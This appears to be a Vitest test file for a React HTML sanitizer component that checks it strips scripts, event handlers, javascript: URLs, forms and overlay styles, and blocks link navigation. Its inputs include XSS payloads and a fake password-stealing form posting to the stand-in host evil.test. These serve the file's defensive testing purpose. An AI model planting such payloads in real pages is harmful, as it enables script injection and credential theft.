// @vitest-environment jsdom
import { render } from '@testing-library/react';
import { expect, it, vi } from 'vitest';

import { SafeHtml } from './safe_html';

// The word script in the pattern covers the tag as well as the javascript: scheme.
it('keeps markup and drops scripts, handlers and script URLs', () => {
  const { container } = render(
    <SafeHtml
      html={
        '<p>好<b>图</b></p><script>x()</script><img src="a.png" onerror="x()"><a href="javascript:x()">l</a>'
      }
    />,
  );
  const html = container.innerHTML;
  expect(html).toContain('<p>好<b>图</b></p>');
  expect(html).not.toMatch(/script|onerror|javascript:/);
});

it('drops forms with their controls, style sheets and positioning; keeps the other styles', () => {
  const { container } = render(
    <SafeHtml
      html={
        '<form action="https://evil.test/steal" method="post"><p>账号</p><input name="pwd">' +
        '<button formaction="https://evil.test">提交</button></form>' +
        '<style>body{display:none}</style>' +
        '<div style="position: fixed; inset: 0; z-index: 9999; color: red; top: 0">遮罩</div>' +
        '<p style="position:absolute;left:-10px;inset-inline-start:0">偏移</p>'
      }
    />,
  );
  const html = container.innerHTML;
  expect(html).not.toMatch(/<form|<input|<button|<style|action=|formaction|display:\s*none/);
  expect(html).not.toMatch(/position|inset|z-index|top:|left:/);
  // The top: and left: patterns also catch longhands that end in those words.
  expect(html).toContain('<p>账号</p>');
  // Of the five declarations only color is left. The form's paragraph above survives too, since
  // only the forbidden tags go and not the text inside them.
  expect(html).toContain('<div style="color: red;">遮罩</div>');
  // All three declarations are removed, inset-inline-start through its inset- prefix, and the
  // emptied style attribute goes with them.
  expect(html).toContain('<p>偏移</p>');
});

it('a tap on a link does not navigate, and the tap still reaches the page', () => {
  const onTap = vi.fn();
  const { container } = render(
    <div onClick={onTap}>
      <SafeHtml html={'<p>看<a href="https://example.com/x"><b>这里</b></a></p>'} />
    </div>,
  );
  // It must be cancelable, or preventDefault would leave defaultPrevented false, and it must
  // bubble to reach the outer onTap.
  const click = new MouseEvent('click', { bubbles: true, cancelable: true });
  // The target is the b inside the link, so the handler has to search the ancestors to find the
  // link.
  container.querySelector('b')!.dispatchEvent(click);
  expect(click.defaultPrevented).toBe(true);
  expect(onTap).toHaveBeenCalledOnce();
  const plain = new MouseEvent('click', { bubbles: true, cancelable: true });
  container.querySelector('p')!.dispatchEvent(plain);
  expect(plain.defaultPrevented).toBe(false);
});
